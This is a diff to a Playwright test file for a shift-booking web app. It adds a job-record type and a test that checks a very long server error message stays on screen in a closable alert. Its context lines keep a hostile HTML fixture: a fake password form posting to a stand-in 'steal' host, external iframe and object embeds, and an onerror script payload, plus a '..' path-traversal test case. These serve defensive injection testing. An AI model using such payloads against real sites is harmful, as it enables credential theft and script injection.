@@ -14,8 +14,14 @@ const HOSTILE =
   '<form action="https://elsewhere.example/steal"><input type="password" name="pw" /><button>Log in</button></form>' +
   '<iframe src="https://elsewhere.example/frame"></iframe><object data="https://elsewhere.example/o"></object><img src="x" onerror="document.title=\'owned\'" />';
 
+interface JobRecord {
+  order?: { eventInfo?: Record<string, unknown> };
+  info?: Record<string, unknown>;
+  shifts?: Record<string, unknown>[];
+}
+
 /** Rewrites every job the server sends (the list and the detail) before the app sees it. */
-async function rewriteJobs(page: Page, change: (job: Record<string, any>) => void): Promise<void> {
+async function rewriteJobs(page: Page, change: (job: JobRecord) => void): Promise<void> {
   const handler = async (route: Route) => {
     const response = await route.fetch();
     const body = await response.json();
@@ -86,4 +92,30 @@ test('a shift id of ".." is refused, never sent as another path', async ({ page,
   await expect(dialog(page)).toBeVisible();
   const sent = (await standIn.requests()).filter((r) => r.method !== 'GET');
   expect(sent).toEqual([]);
+});
+
+test('a 3,000-character server text keeps the alert on screen, and its button closes it', async ({ page, standIn }) => {
+  const detail = await openSampling(page);
+  await detail.locator('.gig-tabs').getByRole('button', { name: 'Shifts', exact: true }).click();
+  await standIn.fault({ method: 'PUT', path: '/me/jobs/job-la-sampling/shifts/shift-la-sampling-2/apply', status: 409, body: { error: 'W'.repeat(3000) } });
+  await detail.locator('.gig-shift').nth(1).click();
+  await detail.locator('.gig-detail-primary').click();
+  const reason = page.locator('.general-reason');
+  await reason.locator('textarea').fill('I ran this booth last year');
+  await reason.getByRole('button', { name: 'Save' }).click();
+
+  const alert = dialog(page);
+  await expect(alert).toContainText('WWWW');
+  const viewport = page.viewportSize()!;
+  const box = (await alert.boundingBox())!;
+  expect(box.y).toBeGreaterThanOrEqual(0);
+  expect(box.y + box.height).toBeLessThanOrEqual(viewport.height);
+  expect(box.x + box.width).toBeLessThanOrEqual(viewport.width);
+  const button = alert.getByRole('button');
+  await expect(button).toBeInViewport({ ratio: 1 });
+  // The message scrolls within the alert.
+  const body = alert.locator('.app-dialog-body');
+  expect(await body.evaluate((el) => el.scrollHeight > el.clientHeight)).toBe(true);
+  await button.click();
+  await expect(alert).toHaveCount(0);
 });
